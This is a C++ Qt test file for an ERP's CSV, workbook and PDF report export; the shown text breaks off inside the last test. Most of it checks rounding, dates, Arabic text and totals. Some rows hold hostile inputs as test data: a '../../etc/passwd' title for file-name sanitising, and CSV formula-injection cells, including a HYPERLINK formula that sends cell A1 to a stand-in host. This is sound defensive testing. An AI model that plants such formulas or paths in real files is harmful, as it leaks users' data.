/*
 * Builds small report jobs, exports them as CSV, workbook or PDF, and checks the result by reading
 * the bytes back as lines, cells or text. Most tests start from one sample job and change only the
 * columns, rows, notes or period they are about, so a change to that sample moves expected figures
 * in many of them. The later tests go through the full run, which saves or prints, and compare a
 * sorted or searched view with a plain copy of its rows. The app language and the print handler
 * are process-wide state, so a test that changes them has to put them back.
 */
#include "app/core/app_state.h"
#include "app/l10n/translations.h"
#include "app/reports/report_export.h"
#include "app/services/report_exporter.h"
#include "app/utils/xlsx_reader.h"
#include "platform/documents/csv_writer.h"
#include "platform/documents/document_output.h"
#include "platform/ui/snack_bar.h"
#include "tests/support/pdf_text.h"
#include "tests/support/test_registry.h"
#include "tests/support/wait_task.h"

#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>
#include <QTest>
#include <QWidget>

#include <algorithm>
#include <cmath>
#include <cstdint>
#include <limits>
#include <memory>
#include <vector>

using app::ColType;
using app::ExportKind;
using app::Json;
using app::ReportColumn;
using app::ReportExport;
using app::ReportExportJob;
using app::TotalMode;
using testsupport::foldedPdfText;

namespace {

// The second row holds its net as the text "100" and its share as null, so each test that keeps
// these rows also covers a number given as text and a missing value. The net column must stay at
// index 1, as several tests switch its total off through columns[1]. Net is the one column with a
// sum: 1234.56 + 100 = 1334.56.
ReportExportJob salesJob()
{
    ReportExportJob job;
    job.title = QStringLiteral("Sales by Item Group");
    job.description = QStringLiteral("Net sales per group");
    job.filters.from = QStringLiteral("2024-01-01");
    job.filters.to = QStringLiteral("2024-01-31");
    job.columns = {
        ReportColumn { QStringLiteral("group"), QStringLiteral("Group"), ColType::text },
        ReportColumn { QStringLiteral("net"), QStringLiteral("Net"), ColType::money, TotalMode::sum },
        ReportColumn { QStringLiteral("share"), QStringLiteral("Share"), ColType::pct },
        ReportColumn { QStringLiteral("day"), QStringLiteral("Day"), ColType::date },
    };
    job.rows = app::Rows {
        Json {
            { "group", "Food, \"hot\"" }, { "net", 1234.56 }, { "share", 12.54 }, { "day", "2024-01-05" } },
        Json { { "group", "Drinks" }, { "net", "100" }, { "share", nullptr }, { "day", "2024-01-06" } },
    };
    job.notes = { QStringLiteral("Voids are not included.") };
    return job;
}

// Drops the first three bytes without looking at them, so it relies on the file starting with the
// UTF-8 byte order mark. The file ends in a line end, so the list has one empty entry more than
// the file has lines. It splits at each '\n', also inside quotes, so it suits only cells without
// line breaks.
QStringList csvLines(const QByteArray& bytes)
{
    QString text = QString::fromUtf8(bytes.mid(3));
    QStringList lines = text.split(QLatin1Char('\n'));
    return lines;
}

} // namespace

// Qt Test runs the private slots as tests, except init() and the slots ending in _data. A slot
// such as fileNames_data() supplies the rows for fileNames(), which then runs once per row and
// reads the row's values with QFETCH under the names given to addColumn.
class TestReportExport : public QObject {
    Q_OBJECT
private slots:
    // Qt Test calls this before each test and each data row. A failing check returns from its test
    // at once and skips the line that sets English back, so without this one failed Arabic test
    // would make the English texts expected later fail too.
    void init() { app::AppState::instance().setLanguage(QStringLiteral("en")); }

    void fileNames_data()
    {
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("expected");
        QTest::newRow("spaces") << "Sales by Item Group"
                                << "Sales_by_Item_Group_20240101_20240131.csv";
        QTest::newRow("arabic title") << "مبيعات الأصناف"
                                      << "مبيعات_الأصناف_20240101_20240131.csv";
        // A run of punctuation and spaces becomes a single underscore: "P&L / Branch: (All)" gives
        // "P_L_Branch_All_". The closing bracket leaves the last underscore and the separator
        // before the dates adds its own, hence the two in a row.
        QTest::newRow("punctuation runs") << "P&L / Branch: (All)"
                                          << "P_L_Branch_All__20240101_20240131.csv";
        // Dots and slashes count as punctuation too: the leading "../../" shrinks to one
        // underscore, so the title puts no folder step into the name.
        QTest::newRow("path in title") << "../../etc/passwd"
                                       << "_etc_passwd_20240101_20240131.csv";
    }
    void fileNames()
    {
        QFETCH(QString, title);
        QFETCH(QString, expected);
        app::ReportFilters f;
        f.from = QStringLiteral("2024-01-01");
        f.to = QStringLiteral("2024-01-31");
        QCOMPARE(ReportExport::fileName(title, f, QStringLiteral("csv")), expected);
    }

    void csvOfASmallResult()
    {
        ReportExportJob job = salesJob();
        QByteArray bytes = ReportExport::csvBytes(job);
        // Spreadsheet programs take these three bytes as the sign of UTF-8, and csvLines() below
        // cuts them off unchecked.
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        QVERIFY(bytes.endsWith('\n'));
        QVERIFY(!bytes.contains('\r'));
        const QStringList lines = csvLines(bytes);
        // The title line is written without quotes, unlike the headers and cells below it, and
        // joins the two days with "to" where the workbook has an arrow.
        QCOMPARE(lines.value(0), QStringLiteral("Sales by Item Group,2024-01-01 to 2024-01-31"));
        QCOMPARE(lines.value(1), QStringLiteral("\"Group\",\"Net\",\"Share\",\"Day\""));
        // Figures as numbers, days as "yyyy-MM-dd", a missing value blank: what the
        // workbook holds too.
        QCOMPARE(lines.value(2), QStringLiteral("\"Food, \"\"hot\"\"\",\"1235\",\"12.5\",\"2024-01-05\""));
        // The text "100" comes out like a number, and the null share as an empty quoted cell, so
        // the columns after it keep their place.
        QCOMPARE(lines.value(3), QStringLiteral("\"Drinks\",\"100\",\"\",\"2024-01-06\""));
        // 1234.56 + 100 = 1334.56, written as 1335. The rounded cells, 1235 and 100, add up to the
        // same figure, so this check does not tell which of the two was summed.
        QCOMPARE(lines.value(4), QStringLiteral("\"Total\",\"1335\",\"\",\"\""));
        QCOMPARE(lines.value(5), QStringLiteral("\"Voids are not included.\""));
        QCOMPARE(lines.size(), 7); // the last line end leaves an empty tail

        // The branch is optional: once set, it becomes a third field of the first line, and no
        // comma is written for it while it is unset.
        job.branchLabel = QStringLiteral("Zamalek");
        QCOMPARE(csvLines(ReportExport::csvBytes(job)).value(0),
            QStringLiteral("Sales by Item Group,2024-01-01 to 2024-01-31,Zamalek"));
    }

    // A text column writes its text, a day column the day a text starts with (when its
    // first ten letters are a real "yyyy-MM-dd") or else the text: each by the file's
    // cell rules, whatever script or marks it holds.
    void csvTextAndDayCells_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("asText");
        QTest::addColumn<QString>("asDay");
        QTest::newRow("day") << "2024-01-05" << "\"2024-01-05\"" << "\"2024-01-05\"";
        // The day is cut from the text, not converted: 21:00 UTC is already 2024-01-07 in a zone
        // three hours ahead, yet the cell has to say 2024-01-06.
        QTest::newRow("moment") << "2024-01-06T21:00:00Z" << "\"2024-01-06T21:00:00Z\"" << "\"2024-01-06\"";
        // At exactly ten letters, a rejected day and an accepted one look the same in the file.
        // The calendar rows below therefore carry a tail such as " x": a real day loses it in the
        // day column, while an impossible one keeps its whole text.
        QTest::newRow("no such day") << "2024-02-30" << "\"2024-02-30\"" << "\"2024-02-30\"";
        QTest::newRow("leap day") << "2024-02-29 10:00" << "\"2024-02-29 10:00\"" << "\"2024-02-29\"";
        // The calendar's edges: leap years by 4, 100 and 400, short months, no year 0.
        QTest::newRow("no leap day") << "2023-02-29 x" << "\"2023-02-29 x\"" << "\"2023-02-29 x\"";
        QTest::newRow("no leap day by 100") << "1900-02-29 x" << "\"1900-02-29 x\"" << "\"1900-02-29 x\"";
        QTest::newRow("leap day by 400") << "2000-02-29 x" << "\"2000-02-29 x\"" << "\"2000-02-29\"";
        QTest::newRow("short month") << "2024-04-31 x" << "\"2024-04-31 x\"" << "\"2024-04-31 x\"";
        QTest::newRow("year's last day") << "9999-12-31 x" << "\"9999-12-31 x\"" << "\"9999-12-31\"";
        QTest::newRow("year 0") << "0000-01-01 x" << "\"0000-01-01 x\"" << "\"0000-01-01 x\"";
        QTest::newRow("month 0") << "2024-00-10 x" << "\"2024-00-10 x\"" << "\"2024-00-10 x\"";
        QTest::newRow("month 13") << "2024-13-01 x" << "\"2024-13-01 x\"" << "\"2024-13-01 x\"";
        QTest::newRow("day 0") << "2024-01-00 x" << "\"2024-01-00 x\"" << "\"2024-01-00 x\"";
        // The first ten letters are "2024-1-05 " with the space, which is not the two-digit form,
        // so the text stays whole.
        QTest::newRow("one-digit month") << "2024-1-05 late" << "\"2024-1-05 late\"" << "\"2024-1-05 late\"";
        QTest::newRow("short") << "2024-01" << "\"2024-01\"" << "\"2024-01\"";
        QTest::newRow("quotes and comma") << "Branch \"3\", Marina" << "\"Branch \"\"3\"\", Marina\""
                                          << "\"Branch \"\"3\"\", Marina\"";
        // A spreadsheet would compute a cell that starts with "=". The apostrophe in front makes
        // it plain text, and the day column needs it as well, since it falls back to the text.
        QTest::newRow("formula") << "=1+1" << "\"'=1+1\"" << "\"'=1+1\"";
        // The invisible direction marks at both ends are dropped, while the Arabic letters between
        // them stay as they are.
        QTest::newRow("arabic with marks") << QStringLiteral("\u200Fفرع الزمالك\u200E")
                                           << QStringLiteral("\"فرع الزمالك\"") << QStringLiteral("\"فرع الزمالك\"");
        QTest::newRow("day then arabic") << QStringLiteral("2024-03-01 مساءً") << QStringLiteral("\"2024-03-01 مساءً\"")
                                         << "\"2024-03-01\"";
    }
    void csvTextAndDayCells()
    {
        QFETCH(QString, value);
        QFETCH(QString, asText);
        QFETCH(QString, asDay);
        ReportExportJob job = salesJob();
        // Both columns read the same key, so one value passes through both column types in one
        // line. That line has index 2, after the title and the headers.
        job.columns = {
            ReportColumn { QStringLiteral("v"), QStringLiteral("Text"), ColType::text },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Day"), ColType::date },
        };
        job.rows = app::Rows { Json { { "v", value.toStdString() } } };
        QCOMPARE(csvLines(ReportExport::csvBytes(job)).value(2), asText + QLatin1Char(',') + asDay);
    }

    // Each figure column writes the text the export always wrote: rounded by formatting
    // and parsing back, then written with 'g' and 15 digits, through the writer's cell rules.
    // Whole numbers of the rows (integers, some beyond what a double holds) as their double.
    void csvFiguresAsTheyWereWritten()
    {
        const double nan = std::numeric_limits<double>::quiet_NaN();
        const double inf = std::numeric_limits<double>::infinity();
        // Values where a shortcut would round differently. The double nearest to 2.675 lies just
        // below it, so formatting to two decimals gives 2.67, while multiplying by 100 lands on
        // 267.5 and would round to 2.68. Likewise 45035996273704.95 and .97 stand on either side
        // of 2^52 / 100; from 2^52 upward a double has no fraction left.
        QList<double> values { 0.5, -0.5, 2.5, 1.005, -0.0, 0.0, 2.675, 1.115, 0.125, -0.125, 99.995,
            1e15, 1e16, 1.23e-7, -1e-9, -3e-300, nan, inf, -inf, -12, -12.5, 1234.0, 12345678.125,
            123456789012.345, 5e13 + 0.005, -4.6e13 - 0.0078125, 1e300,
            // Around the last of 15 digits and the whole numbers a double holds (2^52).
            999999999999999.4, 999999999999999.5, -999999999999999.5, 99999999999999.95, 9999999999999.995,
            4503599627370495.5, 4503599627370496.0, 45035996273704.95, 45035996273704.97, -45035996273704.97,
            // Halves of tenths and hundredths, below one and below zero.
            -0.7, 0.05, -0.05, 0.049999999999999996, 1.45, -1.45, 0.95, 0.35, 0.015, -0.015, 1e-3, 7.0000001 };
        // 9007199254740993 is 2^53 + 1, which a double cannot hold, so it becomes
        // 9007199254740992. The largest unsigned value likewise becomes 2^64. Kept as Json
        // integers, they reach the exporter as integers and not as doubles rounded beforehand.
        const std::vector<Json> wholes { 12, -7, 0, 9007199254740993LL, -9007199254740993LL,
            std::numeric_limits<std::int64_t>::min(), std::numeric_limits<std::uint64_t>::max(), 999999999999999LL,
            1000000000000000LL, 45035996273705LL, 4503599627370496LL };
        ReportExportJob job;
        job.columns = {
            ReportColumn { QStringLiteral("v"), QStringLiteral("Money"), ColType::money },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Pct"), ColType::pct },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Money2"), ColType::money2 },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Num2"), ColType::num2 },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Int"), ColType::int_ },
            ReportColumn { QStringLiteral("v"), QStringLiteral("Hour"), ColType::hour },
        };
        app::Rows rows;
        for (double v : values)
            rows.push_back(Json { { "v", v } });
        for (const Json& whole : wholes) {
            rows.push_back(Json { { "v", whole } });
            // Appended in the same order as the rows, so values[i] stays the figure of row i for
            // the loop below.
            values << whole.get<double>();
        }
        job.rows = std::move(rows);
        // The reference for rounding. Parsing the formatted text back drops trailing zeros, so 0.5
        // at two decimals goes "0.50", 0.5, "0.5". The 15 digits decide when a figure turns to
        // exponent form: 1e16 becomes "1e+16".
        const auto old = [](double v, int decimals) {
            return QString::number(QString::number(v, 'f', decimals).toDouble(), 'g', 15);
        };
        const QStringList lines = csvLines(ReportExport::csvBytes(job));
        for (qsizetype i = 0; i < values.size(); ++i) {
            const double v = values.at(i);
            platform::documents::CsvWriter expected;
            // One cell per column, in the order of job.columns; money2 and num2 share two
            // decimals. std::round takes halves away from zero, so the int column turns 2.5 into 3
            // and -12.5 into -13, while the hour column cuts the fraction off and turns -12.5 into
            // -12.
            expected.addRow({ old(v, 0), old(v, 1), old(v, 2), old(v, 2), QString::number(std::round(v), 'g', 15),
                QString::number(std::trunc(v), 'g', 15) });
            // Row i follows the title and header lines, hence 2 + i. The expected bytes come from
            // the same writer with its line end, which csvLines() took away and which is added
            // back here.
            QCOMPARE(lines.value(2 + i) + QLatin1Char('\n'), QString::fromUtf8(expected.bytes()));
        }
    }

    void noTotalRowWithoutTotalModes()
    {
        ReportExportJob job = salesJob();
        // Net is the only column of the sample with a total, so this leaves nothing to add up and
        // the whole total row goes, label included.
        job.columns[1].total = TotalMode::none;
        job.notes.clear();
        QVERIFY(!ReportExport::totalRow(job));
        // Title, headers, two rows and the empty tail. The workbook also has five rows, but made
        // up differently: it writes the description, which the CSV leaves out.
        QCOMPARE(csvLines(ReportExport::csvBytes(job)).size(), 5);
        const auto cells = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job));
        QCOMPARE(cells.size(), 5); // title, description, headers, two rows
        const QString pdf = testsupport::pdfText(ReportExport::pdfBytes(job));
        // The footer holds "Total rows: 2", so the search needs the line break after "Total" to
        // mean the total row's label alone.
        QVERIFY(!pdf.contains(QStringLiteral("Total\n")));
        QVERIFY(pdf.contains(QStringLiteral("Total rows: 2")));
    }

    void summedColumnWithoutValues()
    {
        ReportExportJob job = salesJob();
        // One row lacks the net key and the other has it as null: neither counts as a value, so
        // there is nothing to sum.
        job.rows = app::Rows { Json { { "group", "A" } }, Json { { "group", "B" }, { "net", nullptr } } };
        job.notes.clear();
        // The total row stays because the column still asks for a sum, but it shows a dash and not
        // 0, which would read as a real figure. Columns without a total get an empty text.
        QCOMPARE(ReportExport::totalRow(job).value(), (QStringList { "Total", "\u2014", "", "" }));
        const auto cells = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job));
        QCOMPARE(cells.size(), 6);
        QCOMPARE(cells[5][0].text, QStringLiteral("Total"));
        // The reader may end a row before its blank cells or return them as Empty, and both mean
        // no figure. The size has to be tested first, as the index would otherwise run past the
        // end.
        QVERIFY(cells[5].size() < 2 || cells[5][1].kind == app::XlsxCell::Kind::Empty);
        QVERIFY(foldedPdfText(testsupport::pdfText(ReportExport::pdfBytes(job)))
                    .contains(QStringLiteral("Total\u2014")));
    }

    // Rows whose columns come in another order, with one missing or one more, or that are
    // no map at all: each cell is still its own column's, in the CSV, the workbook, the
    // cells of the PDF and the total.
    void rowsOfDifferentColumns()
    {
        ReportExportJob job = salesJob();
        // The rows change shape from one to the next, and the last returns to the first one's
        // order, so a key position remembered from an earlier row would show up as a figure in the
        // wrong column. Json(5) is no map: it gives a line of blanks and adds nothing to the
        // total.
        job.rows = app::Rows {
            Json { { "group", "A" }, { "net", 10 }, { "share", 1.25 }, { "day", "2024-01-01" } },
            Json { { "day", "2024-01-02" }, { "share", 2 }, { "net", 20 }, { "group", "B" } },
            Json { { "net", 30 }, { "group", "C" } },
            Json(5),
            Json { { "extra", "x" }, { "group", "D" }, { "net", "40" }, { "share", 4 },
                { "day", "2024-01-04" } },
            Json { { "group", "E" }, { "net", 50 }, { "share", 5.05 }, { "day", "2024-01-05" } },
        };
        job.notes.clear();
        const QStringList lines = csvLines(ReportExport::csvBytes(job));
        // Six rows and the total: 10 + 20 + 30 + 40 + 50 = 150, with the text "40" counted. 1.25
        // is an exact half and goes up to 1.3, while 5.05 is stored just below its half and
        // becomes 5.
        QCOMPARE(lines.mid(2, 7),
            QStringList({ "\"A\",\"10\",\"1.3\",\"2024-01-01\"", "\"B\",\"20\",\"2\",\"2024-01-02\"",
                "\"C\",\"30\",\"\",\"\"", "\"\",\"\",\"\",\"\"", "\"D\",\"40\",\"4\",\"2024-01-04\"",
                "\"E\",\"50\",\"5\",\"2024-01-05\"", "\"Total\",\"150\",\"\",\"\"" }));
        const QList<QStringList> cells = ReportExport::cellRows(job);
        QCOMPARE(cells.value(1),
            QStringList({ "B", app::formatCell(20, ColType::money), app::formatCell(2, ColType::pct),
                app::formatCell("2024-01-02", ColType::date) }));
        // The missing share of row C shows the placeholder for no value here, though the same cell
        // is blank in the CSV.
        QCOMPARE(cells.value(2).value(2), app::noValue());
        const auto sheet = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job));
        // Title, description and headers come first, so row n of the job is row n + 3 of the
        // sheet: index 4 is B and index 7 is D.
        QCOMPARE(sheet[4][0].text, QStringLiteral("B"));
        QCOMPARE(sheet[4][1].number, 20.0);
        QCOMPARE(sheet[7][1].number, 40.0);
        QCOMPARE(sheet[7][3].text, QStringLiteral("2024-01-04"));
    }

    void totalsMapWinsOverTheRows()
    {
        ReportExportJob job = salesJob();
        // The rows would add up to 1334.56, so 99,999 can only come from this map. The expected
        // text has a no-break space after the currency.
        job.totals = Json { { "net", 99999 } };
        QCOMPARE(ReportExport::totalRow(job)->value(1), QStringLiteral("EGP\u00A099,999"));
    }

    void xlsxTypedCells()
    {
        ReportExportJob job = salesJob();
        job.columns.push_back(
            ReportColumn { QStringLiteral("exact"), QStringLiteral("Exact"), ColType::money2 });
        job.columns.push_back(ReportColumn { QStringLiteral("qty"), QStringLiteral("Qty"), ColType::int_ });
        job.columns.push_back(ReportColumn { QStringLiteral("hour"), QStringLiteral("Hour"), ColType::hour });
        // The job holds a view of its rows, so they are copied out, changed and handed back as a
        // new set.
        app::Rows rows = job.rows.toRows();
        rows[0]["exact"] = 1234.567;
        rows[0]["qty"] = "2.5";
        rows[0]["hour"] = 13.9;
        rows[1]["day"] = "2024-01-06T21:00:00Z";
        job.rows = std::move(rows);
        job.branchLabel = QStringLiteral("Zamalek");
        QString error;
        const auto cells = app::readXlsxFirstSheet(ReportExport::xlsxBytes(job), &error);
        // Stops here when the workbook can't be read, since the lines below index into rows and
        // cells without checking that they exist.
        QVERIFY2(error.isEmpty(), qPrintable(error));
        QCOMPARE(cells[0][0].text, QStringLiteral("Sales by Item Group"));
        QCOMPARE(cells[0][1].text, QStringLiteral("2024-01-01 \u2192 2024-01-31"));
        QCOMPARE(cells[0][2].text, QStringLiteral("Zamalek"));
        QCOMPARE(cells[1][0].text, QStringLiteral("Net sales per group"));
        QCOMPARE(cells[2][1].text, QStringLiteral("Net"));
        const auto& row = cells[3];
        QCOMPARE(row[0].kind, app::XlsxCell::Kind::Text);
        QCOMPARE(row[0].text, QStringLiteral("Food, \"hot\""));
        QCOMPARE(row[1].kind, app::XlsxCell::Kind::Number);
        // The stored number itself is rounded, not just its display: 1234.56 is in the file as
        // 1235. The columns added above follow their own types: 1234.567 becomes 1234.57, the text
        // "2.5" becomes 3, and hour 13.9 is cut to 13.
        QCOMPARE(row[1].number, 1235.0);
        QCOMPARE(row[2].number, 12.5);
        QCOMPARE(row[3].kind, app::XlsxCell::Kind::Text);
        QCOMPARE(row[3].text, QStringLiteral("2024-01-05"));
        QCOMPARE(row[4].number, 1234.57);
        QCOMPARE(row[5].number, 3.0);
        QCOMPARE(row[6].number, 13.0);
        QCOMPARE(cells[4][2].kind, app::XlsxCell::Kind::Empty); // missing share stays blank
        QCOMPARE(cells[4][3].text, QStringLiteral("2024-01-06"));
        QCOMPARE(cells[5][0].text, QStringLiteral("Total"));
        QCOMPARE(cells[5][1].number, 1335.0);
        QCOMPARE(cells[6][0].text, QStringLiteral("Voids are not included."));
    }

    void emptyPdf()
    {
        ReportExportJob job = salesJob();
        job.rows = {};
        // Without this the sum column would still ask for a total row. With no rows, total or
        // notes left, the page has only its empty message to show.
        job.columns[1].total = TotalMode::none;
        job.notes.clear();
        QString text = testsupport::pdfText(ReportExport::pdfBytes(job));
        QVERIFY(text.contains(QStringLiteral("No data in this period.")));
        QVERIFY(text.contains(QStringLiteral("Total rows: 0")));
        QVERIFY(foldedPdfText(text).contains(QStringLiteral("1Jan2024-31Jan2024")));
        // The time of making differs from run to run, so only its form is checked: day,
        // three-letter month, year and a twelve-hour clock.
        QVERIFY(text.contains(
            QRegularExpression(QStringLiteral("Generated \\d+ \\w{3} \\d{4} \\d+:\\d\\d [AP]M"))));
        QVERIFY(text.contains(QStringLiteral("Quillora ERP")));

        // A note takes the place of the empty message and is counted by the footer, so no rows and
        // one note read "Total rows: 1".
        job.notes = { QStringLiteral("Voids are not included.") };
        text = testsupport::pdfText(ReportExport::pdfBytes(job));
        QVERIFY(!text.contains(QStringLiteral("No data in this period.")));
        QVERIFY(text.contains(QStringLiteral("Voids are not included.")));
        QVERIFY(text.contains(QStringLiteral("Total rows: 1")));
    }

    void arabicExport()
    {
        app::AppState::instance().setLanguage(QStringLiteral("ar"));
        ReportExportJob job = salesJob();
        // The job carries its own flag beside the app language, and both are set to Arabic here.
        job.arabic = true;
        job.title = QStringLiteral("المبيعات حسب المجموعة");
        job.branchLabel = QStringLiteral("الزمالك");
        const QString total = app::trL(QStringLiteral("Total"), true);
        // Makes sure that the Arabic label differs from the English one; otherwise the checks
        // below could pass with an untranslated "Total".
        QVERIFY(total != QStringLiteral("Total"));
        QCOMPARE(ReportExport::totalRow(job)->value(0), total);
        QVERIFY(QString::fromUtf8(ReportExport::csvBytes(job))
                    .contains(QLatin1Char('"') + total + QLatin1Char('"')));
        const QByteArray pdf = ReportExport::pdfBytes(job);
        // With this variable set to a path, the PDF is also written there so that it can be looked
        // at. A file that can't be opened is passed over and does not fail the test.
        if (const QByteArray keep = qgetenv("QUILLORA_KEEP_PDF"); !keep.isEmpty()) {
            QFile out(QString::fromLocal8Bit(keep));
            if (out.open(QIODevice::WriteOnly))
                out.write(pdf);
        }
        // Text extracted from a PDF need not match the source letter for letter, so the title,
        // total and branch are folded in the same way before they are searched for.
        const QString text = foldedPdfText(testsupport::pdfText(pdf));
        QVERIFY(text.contains(foldedPdfText(job.title)));
        QVERIFY(text.contains(foldedPdfText(total)));
        QVERIFY(text.contains(QStringLiteral("1Jan2024-31Jan2024"))); // English month names
        QVERIFY(text.contains(foldedPdfText(*job.branchLabel)));
        QVERIFY(testsupport::pdfFonts(pdf).contains(QStringLiteral("Cairo")));
        app::AppState::instance().setLanguage(QStringLiteral("en"));
    }

    // In Arabic the screen's money texts carry direction controls around "ج.م 88,210";
    // the file holds numbers a spreadsheet reads, and a guest's formula as text.
    void arabicCsvFiguresReadAsNumbers()
    {
        app::AppState::instance().setLanguage(QStringLiteral("ar"));
        ReportExportJob job = salesJob();
        job.arabic = true;
        job.columns.push_back(ReportColumn { QStringLiteral("hour"), QStringLiteral("Hour"), ColType::hour });
        app::Rows rows = job.rows.toRows();
        rows[0]["net"] = 88210;
        // Holds commas and quotes besides the leading "=", so the cell needs the apostrophe and
        // the doubled quotes at once.
        rows[0]["group"] = "=HYPERLINK(\"https://x.example/?d=\"&A1,\"click\")";
        rows[0]["hour"] = 21;
        rows[1]["hour"] = 9;
        job.rows = std::move(rows);
        const QString shown = ReportExport::cellRows(job).value(0).value(1);
        // U+2066 opens a left-to-right isolate. Finding it in the screen text shows that there are
        // controls to remove, so their absence from the file below means something.
        QVERIFY2(shown.contains(QChar(0x2066)), qPrintable(shown)); // the screen keeps its isolates
        const QByteArray bytes = ReportExport::csvBytes(job);
        if (const QByteArray keep = qgetenv("QUILLORA_KEEP_CSV"); !keep.isEmpty()) {
            QFile out(QString::fromLocal8Bit(keep));
            if (out.open(QIODevice::WriteOnly))
                out.write(bytes);
        }
        const QString text = QString::fromUtf8(bytes);
        for (const char16_t control : { 0x200E, 0x200F, 0x061C, 0x2066, 0x2067, 0x2068, 0x2069 })
            QVERIFY2(!text.contains(QChar(control)), qPrintable(QString::number(control, 16)));
        const QStringList lines = csvLines(bytes);
        QCOMPARE(lines.value(2),
            QStringLiteral("\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&A1,\"\"click\"\")\",\"88210\",\"12.5\","
                           "\"2024-01-05\",\"21\""));
        for (int line : { 2, 3, 4 }) { // two rows and the total
            // The formula in the first row contains a comma, so counting from the front would hit
            // the middle of its text. Counted from the end of the five columns, net is fourth. The
            // total line starts with a plain label, so there the second field from the front is
            // enough.
            QString money = lines.value(line).section(QLatin1Char(','), -4, -4);
            if (line == 4)
                money = lines.value(line).section(QLatin1Char(','), 1, 1);
            money.remove(QLatin1Char('"'));
            bool ok = false;
            money.toDouble(&ok);
            QVERIFY2(ok, qPrintable(lines.value(line)));
        }
        // 88210 + 100 = 88310, the second row's net still being text.
        QCOMPARE(lines.value(4).section(QLatin1Char(','), 1, 1), QStringLiteral("\"88310\""));
        app::AppState::instance().setLanguage(QStringLiteral("en"));
    }

    void runSavesAndNamesTheFile()
    {
        QWidget host;
        host.resize(700, 500);
        host.show();
        ReportExportJob job = salesJob();
        job.kind = ExportKind::xlsx;
        // A workbook is saved and then announced in a snack bar on the host, which is where the
        // file name is read from.
        testsupport::waitTask(ReportExport::run(&host, job));
        auto* snack = platform::ui::SnackBar::current(&host);
        QVERIFY(snack);
        QVERIFY(snack->text().contains(QStringLiteral("Sales_by_Item_Group_20240101_20240131.xlsx")));

        QByteArray printed;
        QString name;
        // Takes the place of real printing and returns the handler that was set before. Returning
        // true reports the print as done. A PDF job hands its bytes and file name to this handler.
        const auto old
            = platform::documents::setPrintHandler([&](QWidget*, const QByteArray& pdf, const QString& n) {
                  printed = pdf;
                  name = n;
                  return true;
              });
        job.kind = ExportKind::pdf;
        testsupport::waitTask(ReportExport::run(&host, job));
        // Restored before the checks, because a failing check leaves the function at once and the
        // handler would keep references to locals that no longer exist.
        platform::documents::setPrintHandler(old);
        QVERIFY(printed.startsWith("%PDF"));
        QCOMPARE(name, QStringLiteral("Sales_by_Item_Group_20240101_20240131.pdf"));
    }

    // A view on shared rows (sorted, perhaps only the rows a search kept) writes what the
    // same rows copied out write, in every kind of file: the rows in the order shown and
    // the totals of the rows shown, even after every row's totals were read through another
    // view of the same rows. The workbook compares cell by cell and the PDF by its text and
    // rows, as both stamp the time they were made.
    void aViewWritesWhatItsCopyWrites_data()
    {
        QTest::addColumn<ExportKind>("kind");
        QTest::addColumn<QString>("sortKey");
        QTest::addColumn<bool>("ascending");
        QTest::addColumn<bool>("searched");
        const std::pair<ExportKind, const char*> kinds[] { { ExportKind::csv, "csv" },
            { ExportKind::xlsx, "xlsx" }, { ExportKind::pdf, "pdf" } };
        for (const auto& [kind, name] : kinds) {
            QTest::addRow("%s, by group", name) << kind << "group" << true << false;
            QTest::addRow("%s, by net falling", name) << kind << "net" << false << false;
            QTest::addRow("%s, searched, by net", name) << kind << "net" << true << true;
        }
    }
    void aViewWritesWhatItsCopyWrites()
    {
        QFETCH(ExportKind, kind);
        QFETCH(QString, sortKey);
        QFETCH(bool, ascending);
        QFETCH(bool, searched);
        // "bread" and "Bread" differ only in case and share the net 300, so both sort keys meet a
        // tie or near tie. Apple has no net, Coffee's is text, and one day is no date.
        const auto rows = std::make_shared<const app::Rows>(app::Rows {
            Json { { "group", "Tea" }, { "net", 120.5 }, { "share", 10 }, { "day", "2024-01-03" } },
            Json { { "group", "bread" }, { "net", 300 }, { "share", 25.5 }, { "day", "2024-01-01" } },
            Json { { "group", "Coffee" }, { "net", "80" }, { "share", nullptr }, { "day", "2024-01-02" } },
            Json { { "group", "apple" }, { "share", 5 }, { "day", "2024-01-04" } },
            Json { { "group", "Bread" }, { "net", 300 }, { "share", 2 }, { "day", "bad" } },
        });
        ReportExportJob viewJob = salesJob();
        viewJob.rows = app::RowView(rows);
        // Reads the total of all five rows first: 120.5 + 300 + 80 + 300 = 800.5. If that figure
        // were kept with the shared rows, the searched view below would wrongly show it again.
        QCOMPARE(ReportExport::totalRow(viewJob)->value(1), app::formatCell(800.5, ColType::money));
        app::RowView shown(rows);
        // The indexes point into the shared rows and keep Tea, Coffee and apple.
        if (searched)
            shown = shown.selected({ 0, 2, 3 });
        // The result is dereferenced below without a check, so each sortKey in the data rows must
        // be the key of a column in the sample job.
        const auto column = std::find_if(viewJob.columns.begin(), viewJob.columns.end(),
            [&](const ReportColumn& c) { return c.key == sortKey; });
        viewJob.rows = app::sortRows(shown, &*column, ascending);
        ReportExportJob copyJob = viewJob;
        // Same order, columns and totals setting as the view job, but the rows are now a set of
        // their own, so a difference in output can come only from reading through the view.
        copyJob.rows = viewJob.rows.toRows();
        switch (kind) {
        case ExportKind::csv:
            QCOMPARE(ReportExport::csvBytes(viewJob), ReportExport::csvBytes(copyJob));
            break;
        case ExportKind::xlsx: {
            const auto ours = app::readXlsxFirstSheet(ReportExport::xlsxBytes(viewJob));
            const auto copied = app::readXlsxFirstSheet(ReportExport::xlsxBytes(copyJob));
            // Equal sizes are checked first, here and for each row, so that the indexes are valid
            // in both workbooks.
            QCOMPARE(ours.size(), copied.size());
            for (qsizetype r = 0; r < ours.size(); ++r) {
                QCOMPARE(ours[r].size(), copied[r].size());
                for (qsizetype c = 0; c < ours[r].size(); ++c) {
                    QCOMPARE(ours[r][c].kind, copied[r][c].kind);
                    QCOMPARE(ours[r][c].text, copied[r][c].text);
                    QCOMPARE(ours[r][c].number, copied[r][c].number);
                }
            }
            break;
        }
        case ExportKind::pdf: {
